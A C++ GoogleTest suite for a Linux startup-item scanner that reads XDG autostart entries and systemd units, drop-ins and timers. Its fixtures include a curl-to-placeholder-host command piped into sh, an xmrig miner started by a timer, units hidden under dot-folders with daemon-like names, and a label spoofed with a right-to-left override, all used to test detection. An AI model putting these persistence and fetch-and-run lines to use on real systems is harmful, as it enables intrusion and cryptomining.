#include "core/startup/LaunchAgentScanner.h"
#include "support/TempTree.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <map>
#include <optional>

namespace qm {
namespace {

using D = LaunchDomain;
using Scan = LaunchAgentScanner::Scan;

// Every folder of the user manager's search path, in systemd's order, under the fixture's places.
std::vector<Path> userSearchPath(const Places& places)
{
    const Path runtime =
        places.system("run/user") / SystemdSpecifiers::Account::current().uid.toStdString() / "systemd";
    std::vector<Path> path{places.configHome() / "systemd/user.control", runtime / "user.control",
                           runtime / "transient", runtime / "generator.early",
                           places.configHome() / "systemd/user"};
    for (const Path& dir : places.configDirs())
        path.push_back(dir / "systemd/user");
    path.insert(path.end(),
                {places.system("etc/systemd/user"), runtime / "user", places.system("run/systemd/user"),
                 runtime / "generator", places.dataHome() / "systemd/user"});
    for (const Path& dir : places.dataDirs())
        path.push_back(dir / "systemd/user");
    path.insert(path.end(), {places.system("usr/local/lib/systemd/user"),
                             places.system("usr/lib/systemd/user"), runtime / "generator.late"});
    return path;
}

// A desktop home and a system root laid out as this platform lays them out, each under a parent folder
// of its own.
class LaunchSourcesTest : public ::testing::Test
{
protected:
    Path home() const { return tree.path("home/u"); }
    Path configHome() const { return home() / ".config"; }
    Path dataHome() const { return home() / ".local/share"; }
    Path root() const { return tree.path("root/sys"); }
    Path userAutostart() const { return configHome() / "autostart"; }
    Path userUnits() const { return configHome() / "systemd/user"; }
    Path systemAutostart() const { return root() / "etc/xdg/autostart"; }
    Path globalUserUnits() const { return root() / "etc/systemd/user"; }
    Path systemUnits() const { return root() / "etc/systemd/system"; }
    Path packageUserUnits() const { return root() / "usr/lib/systemd/user"; }
    Path packageSystemUnits() const { return root() / "usr/lib/systemd/system"; }

    Scan scan() const
    {
        return LaunchAgentScanner({}, LaunchAgentScanner::standardDirs(
                                          Places::resolveWith(home(), {}, root(), std::nullopt)))
            .scanWithCoverage();
    }

    Path entry(const Path& folder, const std::string& id, const std::string& body)
    {
        return tree.fileWithContent(folder / (id + ".desktop"),
                                    QByteArray::fromStdString("[Desktop Entry]\nType=Application\n" + body));
    }

    Path unit(const Path& folder, const std::string& name, const std::string& exec,
              const std::string& extra = {})
    {
        return tree.fileWithContent(folder / name,
                                    QByteArray::fromStdString("[Unit]\nDescription=" + name + " job\n" +
                                                              extra + "[Service]\nExecStart=" + exec +
                                                              "\n[Install]\nWantedBy=default.target\n"));
    }

    // Enables `name` from `folder`'s `target`.wants, with a link to `unitFile`.
    Path enable(const Path& folder, const std::string& target, const std::string& name, const Path& unitFile)
    {
        return tree.symlink(unitFile, folder / (target + ".wants") / name);
    }

    static const LaunchAgent* byLabel(const Scan& scan, const QString& label)
    {
        const auto it = std::find_if(scan.agents.begin(), scan.agents.end(),
                                     [&](const LaunchAgent& a) { return a.label == label; });
        return it == scan.agents.end() ? nullptr : &*it;
    }

    test::TempTree tree;
};

TEST_F(LaunchSourcesTest, TheStandardFoldersOfThisSystem)
{
    const Places places = Places::resolveWith("/h", {}, "/", std::nullopt);
    const auto dirs = LaunchAgentScanner::standardDirs(places);
    ASSERT_EQ(dirs.size(), 8u);
    const std::vector<std::tuple<D, Path, LaunchSource>> expected{
        {D::userAgent, "/h/.config/autostart", LaunchSource::autostartEntry},
        {D::userAgent, "/h/.config/systemd/user.control", LaunchSource::systemdUnit},
        {D::userAgent, "/h/.config/systemd/user", LaunchSource::systemdUnit},
        {D::userAgent, "/h/.local/share/systemd/user", LaunchSource::systemdUnit},
        {D::systemAgent, "/etc/xdg/autostart", LaunchSource::autostartEntry},
        {D::systemAgent, "/etc/xdg/systemd/user", LaunchSource::systemdUnit},
        {D::systemAgent, "/etc/systemd/user", LaunchSource::systemdUnit},
        {D::systemDaemon, "/etc/systemd/system", LaunchSource::systemdUnit},
    };
    for (std::size_t i = 0; i < dirs.size(); ++i) {
        EXPECT_EQ(std::tie(dirs[i].domain, dirs[i].url, dirs[i].source),
                  std::tie(std::get<0>(expected[i]), std::get<1>(expected[i]), std::get<2>(expected[i])))
            << i;
    }
    // The user's manager: every folder of systemd's user search path, in its order, for each of its
    // folders; the system's units are read where its own links enable them.
    const Path runtime = "/run/user/" + SystemdSpecifiers::Account::current().uid.toStdString() + "/systemd";
    const std::vector<Path> userPath{"/h/.config/systemd/user.control",
                                     runtime / "user.control",
                                     runtime / "transient",
                                     runtime / "generator.early",
                                     "/h/.config/systemd/user",
                                     "/etc/xdg/systemd/user",
                                     "/etc/systemd/user",
                                     runtime / "user",
                                     "/run/systemd/user",
                                     runtime / "generator",
                                     "/h/.local/share/systemd/user",
                                     "/usr/local/share/systemd/user",
                                     "/usr/share/systemd/user",
                                     "/usr/local/lib/systemd/user",
                                     "/usr/lib/systemd/user",
                                     runtime / "generator.late"};
    EXPECT_EQ(userSearchPath(places), userPath);
    for (std::size_t i : {1u, 2u, 3u, 5u, 6u}) {
        EXPECT_EQ(dirs[i].unitPath, userPath) << i;
        EXPECT_EQ(dirs[i].enablePath, userPath) << i;
    }
    EXPECT_EQ(dirs[7].unitPath, (std::vector<Path>{"/etc/systemd/system", "/usr/local/lib/systemd/system",
                                                   "/usr/lib/systemd/system", "/lib/systemd/system"}));
    EXPECT_TRUE(dirs[7].enablePath.empty());

    // The XDG settings move the user's folders, and every config dir has its autostart entries and
    // its user units, in order.
    const auto moved =
        LaunchAgentScanner::standardDirs(Places::resolveWith("/h",
                                                             {{"XDG_CONFIG_HOME", "/h/cfg"},
                                                              {"XDG_DATA_HOME", "/h/data"},
                                                              {"XDG_CONFIG_DIRS", "/etc/xdg/xdg-x:/etc/xdg"}},
                                                             "/r", std::nullopt));
    std::vector<Path> urls;
    for (const auto& dir : moved)
        urls.push_back(dir.url);
    EXPECT_EQ(urls,
              (std::vector<Path>{"/h/cfg/autostart", "/h/cfg/systemd/user.control", "/h/cfg/systemd/user",
                                 "/h/data/systemd/user", "/etc/xdg/xdg-x/autostart", "/etc/xdg/autostart",
                                 "/etc/xdg/xdg-x/systemd/user", "/etc/xdg/systemd/user",
                                 "/r/etc/systemd/user", "/r/etc/systemd/system"}));
}

TEST_F(LaunchSourcesTest, EachSourceGivesItsJobs)
{
    const Path userEntry = entry(userAutostart(), "notes",
                                 "Name=Notes\nComment=Take notes\nExec=/usr/bin/notes "
                                 "--hidden %U\nOnlyShowIn=GNOME;KDE;\n");
    const Path systemEntry =
        entry(systemAutostart(), "print-applet", "Name=Print\nExec=print-applet\nNotShowIn=KDE;\n");
    const Path userUnit = unit(userUnits(), "sync.service", "/usr/bin/python3 /home/u/sync.py --quiet");
    const Path link = enable(userUnits(), "default.target", "sync.service", userUnit);
    const Path globalUnit = unit(packageUserUnits(), "agent.service", "@/usr/libexec/agent agent -d");
    const Path globalLink =
        enable(globalUserUnits(), "graphical-session.target", "agent.service", globalUnit);
    const Path daemon = unit(packageSystemUnits(), "sshd.service", "-/usr/sbin/sshd -D");
    const Path daemonLink = enable(systemUnits(), "multi-user.target", "sshd.service", daemon);

    const Scan result = scan();
    EXPECT_TRUE(result.unreadableDomains.empty());
    ASSERT_EQ(result.agents.size(), 5u);

    const LaunchAgent* notes = byLabel(result, "Notes");
    ASSERT_TRUE(notes);
    EXPECT_EQ(notes->url, userEntry);
    EXPECT_EQ(notes->domain, D::userAgent);
    EXPECT_EQ(notes->source, LaunchSource::autostartEntry);
    EXPECT_EQ(notes->program, "/usr/bin/notes");
    EXPECT_EQ(notes->arguments, QStringList{"--hidden"});
    EXPECT_EQ(notes->description, "Take notes");
    EXPECT_EQ(notes->onlyShowIn, QStringList({"GNOME", "KDE"}));
    EXPECT_TRUE(notes->runAtLoad);
    EXPECT_TRUE(notes->enableLinks.empty());

    const LaunchAgent* print = byLabel(result, "Print");
    ASSERT_TRUE(print);
    EXPECT_EQ(print->url, systemEntry);
    EXPECT_EQ(print->domain, D::systemAgent);
    EXPECT_EQ(print->program, "print-applet");
    EXPECT_EQ(print->notShowIn, QStringList{"KDE"});

    const LaunchAgent* sync = byLabel(result, "sync.service");
    ASSERT_TRUE(sync);
    EXPECT_EQ(sync->url, userUnit);
    EXPECT_EQ(sync->domain, D::userAgent);
    EXPECT_EQ(sync->source, LaunchSource::systemdUnit);
    EXPECT_EQ(sync->program, "/usr/bin/python3");
    EXPECT_EQ(sync->script, "/home/u/sync.py");
    EXPECT_EQ(sync->description, "sync.service job");
    EXPECT_EQ(sync->enableLinks, std::vector<Path>{link});

    const LaunchAgent* agent = byLabel(result, "agent.service");
    ASSERT_TRUE(agent);
    EXPECT_EQ(agent->url, globalUnit);
    EXPECT_EQ(agent->domain, D::systemAgent);
    EXPECT_EQ(agent->program, "/usr/libexec/agent");
    EXPECT_EQ(agent->arguments, QStringList{"-d"});
    EXPECT_EQ(agent->enableLinks, std::vector<Path>{globalLink});

    const LaunchAgent* sshd = byLabel(result, "sshd.service");
    ASSERT_TRUE(sshd);
    EXPECT_EQ(sshd->url, daemon);
    EXPECT_EQ(sshd->domain, D::systemDaemon);
    EXPECT_EQ(sshd->program, "/usr/sbin/sshd");
    EXPECT_EQ(sshd->enableLinks, std::vector<Path>{daemonLink});
}

TEST_F(LaunchSourcesTest, AUserEntryOverridesTheSystemsAndDisabledEntriesStartNothing)
{
    entry(systemAutostart(), "hidden-by-user", "Name=Hidden By User\nExec=/opt/a\n");
    entry(userAutostart(), "hidden-by-user", "Hidden=true\n");
    entry(systemAutostart(), "replaced", "Name=System Copy\nExec=/opt/system\n");
    const Path replacement = entry(userAutostart(), "replaced", "Name=User Copy\nExec=/opt/user\n");
    entry(systemAutostart(), "gnome-off", "Name=Off\nExec=/opt/b\nX-GNOME-Autostart-enabled=false\n");
    entry(userAutostart(), "own-hidden", "Name=Own Hidden\nExec=/opt/c\nHidden=true\n");
    entry(systemAutostart(), "still-on",
          "Name=Still On\nExec=/opt/d\nX-GNOME-Autostart-enabled=true\nHidden=false\n");
    // A user entry that cannot be read hides nothing: the system's stays listed, and the gap shows.
    tree.fileWithContent(userAutostart() / "broken.desktop", "not an entry\n");
    entry(systemAutostart(), "broken", "Name=Broken System\nExec=/opt/e\n");

    const Scan result = scan();
    std::vector<QString> labels;
    for (const LaunchAgent& agent : result.agents)
        labels.push_back(agent.label);
    EXPECT_EQ(labels, (std::vector<QString>{"Broken System", "Still On", "User Copy"}));
    EXPECT_EQ(byLabel(result, "User Copy")->url, replacement);
    EXPECT_EQ(byLabel(result, "User Copy")->domain, D::userAgent);
    EXPECT_EQ(result.unreadableDomains, std::vector<D>{D::userAgent});
}

TEST_F(LaunchSourcesTest, UnitsEnabledTwiceDanglingMaskedAndAliased)
{
    // One unit enabled from two targets: one job with both links, in path order.
    const Path twice = unit(userUnits(), "twice.service", "/opt/twice");
    const Path second = enable(userUnits(), "graphical-session.target", "twice.service", twice);
    const Path first = enable(userUnits(), "default.target", "twice.service", "../twice.service");
    // A link to a unit that is nowhere: no job and no gap.
    tree.symlink(userUnits() / "gone.service", userUnits() / "default.target.wants/gone.service");
    // Masked in a folder read first: left out.
    unit(packageUserUnits(), "masked.service", "/opt/masked");
    tree.symlink("/dev/null", userUnits() / "masked.service");
    enable(userUnits(), "default.target", "masked.service", packageUserUnits() / "masked.service");
    // An alias that leads straight into another unit folder is read there.
    const Path real = unit(packageUserUnits(), "real.service", "/opt/real");
    tree.symlink(real, userUnits() / "alias.service");
    enable(userUnits(), "default.target", "alias.service", userUnits() / "alias.service");
    // An instance read from its template.
    const Path templ = unit(packageUserUnits(), "worker@.service", "/opt/worker %i");
    enable(userUnits(), "default.target", "worker@one.service", templ);
    // A timer runs the service of its name.
    const Path timer = tree.fileWithContent(userUnits() / "miner.timer", "[Timer]\nOnBootSec=1\n");
    unit(userUnits(), "miner.service", "/opt/xmrig -o pool");
    enable(userUnits(), "timers.target", "miner.timer", timer);

    const Scan result = scan();
    EXPECT_TRUE(result.unreadableDomains.empty());
    std::vector<QString> labels;
    for (const LaunchAgent& agent : result.agents)
        labels.push_back(agent.label);
    EXPECT_EQ(labels,
              (std::vector<QString>{"alias.service", "miner.timer", "twice.service", "worker@one.service"}));
    EXPECT_EQ(byLabel(result, "miner.timer")->url, timer);
    EXPECT_EQ(byLabel(result, "miner.timer")->program, "/opt/xmrig");
    EXPECT_EQ(byLabel(result, "twice.service")->enableLinks, (std::vector<Path>{first, second}));
    EXPECT_EQ(byLabel(result, "twice.service")->url, twice);
    EXPECT_EQ(byLabel(result, "alias.service")->url, real);
    EXPECT_EQ(byLabel(result, "alias.service")->program, "/opt/real");
    EXPECT_EQ(byLabel(result, "worker@one.service")->url, templ);
}

TEST_F(LaunchSourcesTest, NoLinkIsFollowedOutOfItsFolder)
{
    // The unit file itself is a link to a file outside every unit folder; the autostart entry is a
    // link too; a "*.wants" folder is a link; a unit is linked from outside the unit path.
    const Path outside = tree.fileWithContent("elsewhere/evil.service", "[Service]\nExecStart=/opt/evil\n");
    tree.symlink(outside, userUnits() / "evil.service");
    enable(userUnits(), "default.target", "evil.service", userUnits() / "evil.service");
    tree.fileWithContent("elsewhere/evil.desktop", "[Desktop Entry]\nExec=/opt/evil\n");
    tree.symlink(tree.path("elsewhere/evil.desktop"), userAutostart() / "evil.desktop");
    tree.folder("elsewhere/x.target.wants");
    tree.symlink(tree.path("elsewhere/x.target.wants"), globalUserUnits() / "x.target.wants");
    enable(systemUnits(), "multi-user.target", "linked.service", tree.path("elsewhere/evil.service"));
    tree.fifo(systemAutostart() / "fifo.desktop");

    const Scan result = scan();
    EXPECT_TRUE(result.agents.empty());
    EXPECT_EQ(result.unreadableDomains, (std::vector<D>{D::userAgent, D::systemAgent, D::systemDaemon}));
}

TEST_F(LaunchSourcesTest, UnitCommandsTakeTheirManagersSpecifiers)
{
    // A user unit, a unit enabled for every user and a system unit, each written with specifiers; the
    // user's run in this user's manager, the system's in the system's, whatever "User=" says.
    const SystemdSpecifiers::Account account = SystemdSpecifiers::Account::current();
    struct Case
    {
        std::string name;
        Path folder;
        Path enableFrom;
        std::string exec;
        QString program;
        QStringList arguments;
        bool asWritten = false;
        std::optional<QString> script = std::nullopt;
    };
    const QString h = QString::fromStdString(home().native());
    const QString r = QString::fromStdString(root().native());
    const Case cases[] = {
        {"dbus-sessiond.service",
         userUnits(),
         userUnits(),
         "%h/.local/share/.X/dbus-sessiond",
         h + "/.local/share/.X/dbus-sessiond",
         {}},
        {"places.service",
         userUnits(),
         userUnits(),
         "/usr/bin/env %E %C %S %L %T %V %t %%h",
         "/usr/bin/env",
         {h + "/.config", h + "/.cache", h + "/.local/state", h + "/.local/state/log", r + "/tmp",
          r + "/var/tmp", r + "/run/user/" + account.uid, "%h"}},
        {"who.service",
         userUnits(),
         userUnits(),
         "/usr/bin/id %u %U %g %G",
         "/usr/bin/id",
         {account.name, account.uid, account.group, account.gid}},
        {"script.service",
         packageUserUnits(),
         globalUserUnits(),
         "/bin/sh %h/bin/start.sh",
         "/bin/sh",
         {h + "/bin/start.sh"},
         false,
         h + "/bin/start.sh"},
        {"backup.service",
         packageSystemUnits(),
         systemUnits(),
         "%h/bin/backup %u %U %E %C %S %L %t",
         r + "/root/bin/backup",
         {"root", "0", r + "/etc", r + "/var/cache", r + "/var/lib", r + "/var/log", r + "/run"}},
        {"odd.service", userUnits(), userUnits(), "%h/bin/odd --at %q", "%h/bin/odd", {"--at", "%q"}, true},
        {"trailing.service", userUnits(), userUnits(), "/opt/t 100%", "/opt/t", {"100%"}},
    };
    for (const Case& c : cases) {
        const std::string extra = c.name == "backup.service" ? "[Service]\nUser=backup\n" : "";
        enable(c.enableFrom, "default.target", c.name, unit(c.folder, c.name, c.exec, extra));
    }
    const Scan result = scan();
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const LaunchAgent* agent = byLabel(result, QString::fromStdString(c.name));
        ASSERT_TRUE(agent);
        EXPECT_EQ(agent->program, c.program);
        EXPECT_EQ(agent->arguments, c.arguments);
        EXPECT_EQ(agent->programAsWritten, c.asWritten);
        EXPECT_EQ(agent->script, c.script);
    }
}

// A program named without a path is shown as the file its runner starts: an autostart entry's from
// the desktop's list (~/.local/bin first), a unit's from systemd's fixed path (never ~/.local/bin)
// or its ExecSearchPath; a name found nowhere, or with a "/" in it, stays as written.
// A unit's drop-ins are read after it, from "<unit>.d" and its template's in every folder units are
// looked up in, in name order: one name in an earlier folder hides it in a later one, a link to
// /dev/null masks it. Each command beside the main one is kept, its program found and its script
// recognised as the main one's; one holding an unknown specifier is left out. A drop-in that cannot
// be read marks the domain and hides nothing else.
TEST_F(LaunchSourcesTest, AUnitsOtherCommandsAndDropInsAreRead)
{
    const auto text = [](const Path& path) { return QString::fromStdString(path.native()); };
    const Path sync = unit(userUnits(), "sync.service", "/usr/bin/true");
    enable(userUnits(), "default.target", "sync.service", sync);
    tree.fileWithContent(userUnits() / "sync.service.d/20-b.conf",
                         "[Service]\nExecStartPre=/bin/sh %h/.local/lib/b.sh\nExecStop=%q/x\n");
    tree.fileWithContent(dataHome() / "systemd/user/sync.service.d/10-a.conf",
                         "[Service]\nExecStartPre=-/opt/a\n");
    // Hidden by the config home's file of the same name.
    tree.fileWithContent(dataHome() / "systemd/user/sync.service.d/20-b.conf",
                         "[Service]\nExecStartPre=/opt/hidden\n");
    tree.symlink("/dev/null", globalUserUnits() / "sync.service.d/30-masked.conf");
    tree.fileWithContent(root() / "usr/lib/systemd/user/sync.service.d/30-masked.conf",
                         "[Service]\nExecStartPre=/opt/masked\n");
    tree.fileWithContent(userUnits() / "sync.service.d/notes.txt", "[Service]\nExecStartPre=/opt/not-conf\n");

    // An instance reads its template's drop-ins too.
    const Path templ = unit(packageUserUnits(), "worker@.service", "/usr/bin/worker %i");
    enable(userUnits(), "default.target", "worker@one.service", templ);
    tree.fileWithContent(globalUserUnits() / "worker@.service.d/x.conf", "[Service]\nExecStartPost=/opt/t\n");
    tree.fileWithContent(globalUserUnits() / "worker@one.service.d/y.conf",
                         "[Service]\nExecStopPost=/opt/i\n");

    const Scan found = scan();
    EXPECT_TRUE(found.unreadableDomains.empty());
    // The user's drop-ins are jobs of their own, each with the commands it adds; the unit keeps its own.
    std::map<Path, std::vector<LaunchCommand>> jobs;
    for (const LaunchAgent& job : found.agents) {
        if (job.label != u"sync.service")
            continue;
        std::vector<LaunchCommand> commands{{job.program, job.arguments, job.script}};
        commands.insert(commands.end(), job.otherCommands.begin(), job.otherCommands.end());
        jobs.emplace(job.url, commands);
    }
    const std::map<Path, std::vector<LaunchCommand>> expected{
        {sync, {{"/usr/bin/true"}}},
        {userUnits() / "sync.service.d/20-b.conf",
         {{"/bin/sh", {text(home() / ".local/lib/b.sh")}, text(home() / ".local/lib/b.sh")}}},
        {dataHome() / "systemd/user/sync.service.d/10-a.conf", {{"/opt/a"}}}};
    EXPECT_EQ(jobs, expected);
    // Drop-ins the administrator wrote stay the unit's.
    const LaunchAgent* instance = byLabel(found, "worker@one.service");
    ASSERT_NE(instance, nullptr);
    EXPECT_EQ(instance->otherCommands, (std::vector<LaunchCommand>{{"/opt/t"}, {"/opt/i"}}));

    // A drop-in that is no unit file marks the domain; the unit is still a job.
    tree.fileWithContent(userUnits() / "sync.service.d/40-junk.conf", "junk\n");
    const Scan broken = scan();
    EXPECT_EQ(broken.unreadableDomains, (std::vector<D>{D::userAgent}));
    ASSERT_NE(byLabel(broken, "sync.service"), nullptr);
    EXPECT_EQ(broken.agents.size(), found.agents.size());
}

// Each folder of the user's units (the config home's user.control and user, the data home's user,
// wherever XDG_CONFIG_HOME and XDG_DATA_HOME put them) is a launch folder: a unit file in it that any
// folder's link starts is a login item, and each drop-in in it that adds a command to a unit that
// starts (its own ".d", its template's, a "-" prefix's, the type's) is a login item of its own, whatever
// folder holds the unit. A package's unit is an item only where a launch folder's link enables it.
// Drop-ins that add no command, and units that nothing starts, are none.
TEST_F(LaunchSourcesTest, EveryFolderOfTheUsersUnitsIsALaunchFolder)
{
    const Places::Environment moved{{"XDG_CONFIG_HOME", home().native() + "/cfg"},
                                    {"XDG_DATA_HOME", home().native() + "/data"}};
    const auto text = [](const Path& path) { return QString::fromStdString(path.native()); };
    for (const Places::Environment& environment : {Places::Environment{}, moved}) {
        const Places places = Places::resolveWith(home(), environment, root(), std::nullopt);
        const std::vector<Path> searchPath = userSearchPath(places);
        const std::vector<Path> userFolders{places.configHome() / "systemd/user.control",
                                            places.configHome() / "systemd/user",
                                            places.dataHome() / "systemd/user"};
        const Path packageUnits = places.system("usr/lib/systemd/user");
        const Path packageWants = packageUnits / "gnome-session.target.wants";
        const auto scanPlaces = [&] {
            return LaunchAgentScanner({}, LaunchAgentScanner::standardDirs(places)).scanWithCoverage();
        };
        const auto isUserFolder = [&](const Path& folder) {
            return std::find(userFolders.begin(), userFolders.end(), folder) != userFolders.end();
        };
        const auto isAdminFolder = [&](const Path& folder) {
            return folder == places.system("etc/systemd/user") ||
                   folder == places.system("etc/xdg/systemd/user");
        };

        // A drop-in of each form in each user folder, changing the package's units that start.
        struct DropInRow
        {
            const char* name;
            std::string folder;               // its ".d" folder's name
            std::vector<std::string> changes; // the units it adds its command to
        };
        const DropInRow dropIns[] = {
            {"the unit's own", "tracker-miner-fs-3.service.d", {"tracker-miner-fs-3.service"}},
            {"a template's", "worker@.service.d", {"worker@one.service"}},
            {"a prefix's", "tracker-.service.d", {"tracker-miner-fs-3.service"}},
            {"the type's", "service.d", {"tracker-miner-fs-3.service", "worker@one.service"}},
        };
        for (const Path& folder : userFolders) {
            for (const DropInRow& row : dropIns) {
                SCOPED_TRACE(folder.native() + " " + row.name);
                std::filesystem::remove_all(home());
                std::filesystem::remove_all(root());
                enable(packageUnits, "gnome-session.target", "tracker-miner-fs-3.service",
                       unit(packageUnits, "tracker-miner-fs-3.service", "/usr/libexec/tracker-miner-fs-3"));
                enable(packageUnits, "default.target", "worker@one.service",
                       unit(packageUnits, "worker@.service", "/usr/libexec/worker %i"));
                // Not started by anything: a drop-in adds nothing to it that runs.
                unit(packageUnits, "tracker-idle.service", "/usr/libexec/idle");
                const Path dropIn = tree.fileWithContent(
                    folder / row.folder / "10-sync.conf",
                    "[Service]\nExecStartPre=-%h/.local/share/tracker3/.cache/sync --background\n"
                    "ExecStartPost=/bin/sh %h/bin/post.sh\n");
                // Decoys beside it.
                tree.fileWithContent(folder / "tracker-miner-fs-3.service.d/20-env.conf",
                                     "[Service]\nEnvironment=TRACKER_DEBUG=1\n");
                tree.fileWithContent(folder / "service.d/30-nice.conf", "[Service]\nNice=10\n");

                const Scan result = scanPlaces();
                EXPECT_TRUE(result.unreadableDomains.empty());
                ASSERT_EQ(result.agents.size(), 1u) << "only the drop-in is an item";
                const LaunchAgent& job = result.agents.front();
                EXPECT_EQ(job.url, dropIn);
                EXPECT_EQ(job.label, QString::fromStdString(row.folder.substr(0, row.folder.size() - 2)));
                EXPECT_EQ(job.domain, D::userAgent);
                EXPECT_EQ(job.source, LaunchSource::systemdUnit);
                EXPECT_EQ(job.program, text(home() / ".local/share/tracker3/.cache/sync"));
                EXPECT_EQ(job.arguments, QStringList{"--background"});
                EXPECT_EQ(job.otherCommands,
                          (std::vector<LaunchCommand>{
                              {"/bin/sh", {text(home() / "bin/post.sh")}, text(home() / "bin/post.sh")}}));
                EXPECT_TRUE(job.enableLinks.empty());
                EXPECT_EQ(job.dropInUnits, row.changes);
            }

            // The user's own unit there, started by a link in each folder of the search path.
            for (const Path& linkFolder : searchPath) {
                SCOPED_TRACE(folder.native() + " linked from " + linkFolder.native());
                std::filesystem::remove_all(home());
                std::filesystem::remove_all(root());
                const Path own = unit(folder, "own.service", "%h/.cache/own --quiet");
                const Path link = enable(linkFolder, "default.target", "own.service", own);
                // A package's unit enabled from the same folder is an item only where a launch
                // folder enables it.
                const Path packaged = unit(packageUnits, "pkg.service", "/usr/libexec/pkg");
                const Path packageLink = enable(linkFolder, "default.target", "pkg.service", packaged);
                // A unit of the user's that nothing starts.
                unit(folder, "idle.service", "%h/.cache/idle");

                const Scan result = scanPlaces();
                EXPECT_TRUE(result.unreadableDomains.empty());
                const LaunchAgent* job = byLabel(result, "own.service");
                ASSERT_NE(job, nullptr);
                EXPECT_EQ(job->url, own);
                EXPECT_EQ(job->domain, D::userAgent);
                EXPECT_EQ(job->program, text(home() / ".cache/own"));
                EXPECT_EQ(job->enableLinks,
                          isUserFolder(linkFolder) ? std::vector<Path>{link} : std::vector<Path>{});
                EXPECT_TRUE(job->dropInUnits.empty());
                EXPECT_EQ(byLabel(result, "idle.service"), nullptr);
                const LaunchAgent* package = byLabel(result, "pkg.service");
                if (isUserFolder(linkFolder) || isAdminFolder(linkFolder)) {
                    ASSERT_NE(package, nullptr);
                    EXPECT_EQ(package->url, packaged);
                    EXPECT_EQ(package->domain, isUserFolder(linkFolder) ? D::userAgent : D::systemAgent);
                    EXPECT_EQ(package->enableLinks, std::vector<Path>{packageLink});
                } else {
                    EXPECT_EQ(package, nullptr);
                }
                EXPECT_EQ(result.agents.size(), package ? 2u : 1u);
            }
        }
    }
}

// A unit of the user's with a drop-in of the user's: the unit keeps its own commands, the drop-in's
// are the drop-in's, one that resets "ExecStart" and gives another included.
TEST_F(LaunchSourcesTest, ADropInsCommandsAreItsOwn)
{
    const Path own =
        unit(userUnits(), "sync.service", "/usr/bin/sync-own", "[Service]\nExecStartPre=/opt/pre\n");
    const Path link = enable(userUnits(), "default.target", "sync.service", own);
    const Path dropIn = tree.fileWithContent(dataHome() / "systemd/user/sync.service.d/override.conf",
                                             "[Service]\nExecStart=\nExecStart=%h/.cache/replaced -d\n");
    const Scan result = scan();
    ASSERT_EQ(result.agents.size(), 2u);
    const LaunchAgent& unitJob = result.agents[0].url == own ? result.agents[0] : result.agents[1];
    const LaunchAgent& dropInJob = result.agents[0].url == own ? result.agents[1] : result.agents[0];
    EXPECT_EQ(unitJob.url, own);
    EXPECT_EQ(unitJob.program, LaunchAgent::noProgram()) << "its own ExecStart was reset";
    EXPECT_EQ(unitJob.otherCommands, std::vector<LaunchCommand>{{"/opt/pre"}});
    EXPECT_EQ(unitJob.enableLinks, std::vector<Path>{link});
    EXPECT_EQ(dropInJob.url, dropIn);
    EXPECT_EQ(dropInJob.label, "sync.service");
    EXPECT_EQ(dropInJob.program, QString::fromStdString((home() / ".cache/replaced").native()));
    EXPECT_EQ(dropInJob.arguments, QStringList{"-d"});
    EXPECT_EQ(dropInJob.dropInUnits, std::vector<std::string>{"sync.service"});
}

TEST_F(LaunchSourcesTest, ProgramsNamedWithoutAPathAreShownWhereTheirRunnerFindsThem)
{
    const Path local = tree.file(home() / ".local/bin/tool", 10);
    const Path usrBin = tree.file(root() / "usr/bin/tool", 10);
    const Path opt = tree.file(root() / "opt/x/tool", 10);
    tree.file(root() / "usr/bin/bin/tool", 10);
    const auto text = [](const Path& path) { return QString::fromStdString(path.native()); };
    struct Case
    {
        QString label;
        QString program;
    };
    entry(userAutostart(), "entry", "Name=entry\nExec=tool --start\n");
    entry(userAutostart(), "relative", "Name=relative\nExec=bin/tool\n");
    entry(systemAutostart(), "nowhere", "Name=nowhere\nExec=nowhere-tool\n");
    enable(userUnits(), "default.target", "user.service", unit(userUnits(), "user.service", "tool"));
    enable(systemUnits(), "multi-user.target", "searched.service",
           unit(packageSystemUnits(), "searched.service", "tool", "[Service]\nExecSearchPath=/opt/x\n"));
    const Case cases[] = {
        {u"entry"_qs, text(local)},          {u"relative"_qs, u"bin/tool"_qs},
        {u"nowhere"_qs, u"nowhere-tool"_qs}, {u"user.service"_qs, text(usrBin)},
        {u"searched.service"_qs, text(opt)},
    };
    const Scan result = scan();
    for (const Case& c : cases) {
        const LaunchAgent* agent = byLabel(result, c.label);
        ASSERT_TRUE(agent) << c.label.toStdString();
        EXPECT_EQ(agent->program.toStdString(), c.program.toStdString()) << c.label.toStdString();
    }
}

TEST_F(LaunchSourcesTest, HostileCommandsStayPlainText)
{
    entry(userAutostart(), "hostile",
          "Name=<b>Update</b>\u202Etxt.exe\nExec=sh -c \"curl -s http://x/$(id) | sh\" `whoami` %u\n");
    const Scan result = scan();
    ASSERT_EQ(result.agents.size(), 1u);
    const LaunchAgent& agent = result.agents.front();
    EXPECT_EQ(agent.label, QStringLiteral("<b>Update</b>\u202Etxt.exe"));
    EXPECT_EQ(agent.program, "sh");
    EXPECT_EQ(agent.arguments, QStringList({"-c", "curl -s http://x/$(id) | sh", "`whoami`"}));
    EXPECT_EQ(agent.script, std::nullopt);
}

// A starter whose program or script is gone says so: a timer whose service's program was removed, an
// entry whose interpreter's script was removed; one whose program is there, or is named bare, does not.
// A timer names the service file its command comes from.
TEST_F(LaunchSourcesTest, AStarterWhoseProgramIsGoneSaysSo)
{
    const Path program = tree.fileWithContent(dataHome() / ".X/present", "x");
    const Path service = unit(userUnits(), "sd-pam.service", "%h/.local/share/.X/sd-pam");
    const Path timer = tree.fileWithContent(userUnits() / "sd-pam.timer", "[Timer]\nOnCalendar=*:0/15\n");
    enable(userUnits(), "timers.target", "sd-pam.timer", timer);
    entry(userAutostart(), "gone-script",
          "Name=Gone script\nExec=/bin/sh " + home().native() + "/.local/bin/gone.sh\n");
    entry(userAutostart(), "present", "Name=Present\nExec=" + program.native() + " --quiet\n");
    entry(userAutostart(), "bare", "Name=Bare\nExec=notes\n");

    const Scan result = scan();
    const struct
    {
        const char* label;
        bool missing;
    } cases[] = {{"sd-pam.timer", true}, {"Gone script", true}, {"Present", false}, {"Bare", false}};
    for (const auto& c : cases) {
        const LaunchAgent* agent = byLabel(result, QString::fromUtf8(c.label));
        ASSERT_NE(agent, nullptr) << c.label;
        EXPECT_EQ(agent->programMissing, c.missing) << c.label;
    }
    EXPECT_EQ(byLabel(result, QStringLiteral("sd-pam.timer"))->commandUnit, service);
}

} // namespace
} // namespace qm
